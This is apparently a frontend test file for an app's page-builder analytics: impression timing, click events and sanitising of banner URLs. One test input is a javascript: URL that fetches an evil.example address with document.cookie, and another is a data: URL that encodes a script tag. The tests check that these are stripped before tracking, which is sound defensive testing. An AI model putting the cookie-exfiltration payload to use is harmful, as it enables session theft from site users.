import { act, render } from '@testing-library/react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { FirebaseTrackingService, ZuvoRouter } from '../../../base';
import { Navigator, NavigatorView, PageRoute } from '../../../platform';
import { PageBuilderSource } from '../model/page_builder_site';
import { PageBuilderContextWidget, PageBuilderItemContexWidget, PageBuilderTracking, PageBuilderVisibleImpressionWidget, PageBuilderContext } from './page_builder_tracking';

let report: (ratio: number) => void = () => undefined;

class FakeObserver {
  constructor(private readonly callback: IntersectionObserverCallback) {}
  observe(target: Element) {
    report = (ratio) => this.callback([{ target, intersectionRatio: ratio } as IntersectionObserverEntry], this as unknown as IntersectionObserver);
  }
  unobserve() {}
  disconnect() {}
}

beforeEach(() => {
  vi.useFakeTimers();
  vi.stubGlobal('IntersectionObserver', FakeObserver);
  vi.spyOn(console, 'log').mockImplementation(() => undefined);
});
afterEach(() => {
  vi.useRealTimers();
  vi.unstubAllGlobals();
  vi.restoreAllMocks();
});

function showItem(navigator = new Navigator({ observers: [ZuvoRouter.instance.routeObserver] })) {
  void navigator.push(
    new PageRoute({
      settings: { name: 'page' },
      builder: () => (
        <PageBuilderContextWidget pageId="12" source={PageBuilderSource.marketing}>
          <PageBuilderItemContexWidget position={3}>
            <PageBuilderVisibleImpressionWidget componentId="impression_page" itemId="9">
              <span>Trang 9</span>
            </PageBuilderVisibleImpressionWidget>
          </PageBuilderItemContexWidget>
        </PageBuilderContextWidget>
      ),
    }),
  );
  render(<NavigatorView navigator={navigator} />);
  return navigator;
}

const impressions = (track: { mock: { calls: unknown[][] } }) => track.mock.calls.filter(([name]) => name === 'zuvoad_impression_page');

describe('PageBuilderVisibleImpressionWidget', () => {
  it.each([
    ['fully visible for 2 s counts once', [1], 1],
    ['90% after full keeps the timer', [1, 0.9], 1],
    ['80% cancels it', [1, 0.8], 0],
    ['90% alone never starts one', [0.9], 0],
  ])('%s', (_name, ratios, expected) => {
    const track = vi.spyOn(FirebaseTrackingService, 'trackEvent').mockResolvedValue(undefined);
    showItem();
    act(() => ratios.forEach((ratio) => report(ratio)));
    act(() => void vi.advanceTimersByTime(1999));
    expect(impressions(track)).toHaveLength(0);
    act(() => void vi.advanceTimersByTime(5000));
    expect(impressions(track)).toHaveLength(expected);
    if (expected > 0) expect(impressions(track)[0]).toEqual(['zuvoad_impression_page', 'MKT_Page|12', { param: { component_id: 'impression_page', item_id: '9' } }]);
  });
});

it('counts again 2 s after a covering screen pops, not while covered', async () => {
  const track = vi.spyOn(FirebaseTrackingService, 'trackEvent').mockResolvedValue(undefined);
  const navigator = showItem();
  act(() => report(1));
  act(() => void vi.advanceTimersByTime(2000));
  expect(impressions(track)).toHaveLength(1);
  await act(async () => void navigator.push(new PageRoute({ settings: { name: 'other' }, builder: () => <span>khác</span> })));
  act(() => void vi.advanceTimersByTime(5000));
  expect(impressions(track)).toHaveLength(1);
  await act(async () => navigator.pop());
  act(() => void vi.advanceTimersByTime(2000));
  expect(impressions(track)).toHaveLength(2);
});

describe('PageBuilderTracking', () => {
  it('a page click carries only the component and the linked page; an image click its position and index', () => {
    const track = vi.spyOn(FirebaseTrackingService, 'trackEvent').mockResolvedValue(undefined);
    const context = new PageBuilderContext('12', 'xyz.zuvo.driver', PageBuilderSource.marketing, 2);
    PageBuilderTracking.trackPageClick(context, '9');
    PageBuilderTracking.trackImageClick(context, 1, 'https://a.example/2');
    expect(track.mock.calls).toEqual([
      ['zuvoad_click_page', 'MKT_Page|12', { param: { component_id: 'click_page', item_id: '9' } }],
      ['zuvoad_click_page', 'MKT_Page|12', { param: { component_id: 'click_image_link', index: '2|2', item_id: 'image', url: 'https://a.example/2' } }],
    ]);
  });

  it.each([
    ['javascript:fetch("https://evil.example/?t="+document.cookie)', 'javascript:'],
    ['data:text/html;base64,PHNjcmlwdD4=', 'data:'],
    ['ftp://user:pw@files.example/a.txt?session=abc', 'ftp://files.example/a.txt'],
    ['https://a.example/promo?id=7&phone=0901234567', 'https://a.example/promo?id=7&phone=***'],
  ])('a banner link %s goes into the events as %s', (url, tracked) => {
    const track = vi.spyOn(FirebaseTrackingService, 'trackEvent').mockResolvedValue(undefined);
    const context = new PageBuilderContext('12', 'xyz.zuvo.driver', PageBuilderSource.marketing, 2);
    PageBuilderTracking.trackBannerClick(0, context, url);
    PageBuilderTracking.trackZuvoadImpressionPage('banner', context, 0, 'banner', undefined, url);
    expect(track.mock.calls.map(([, , params]) => (params as { param: { url?: string } }).param.url)).toEqual([tracked, tracked]);
  });
});
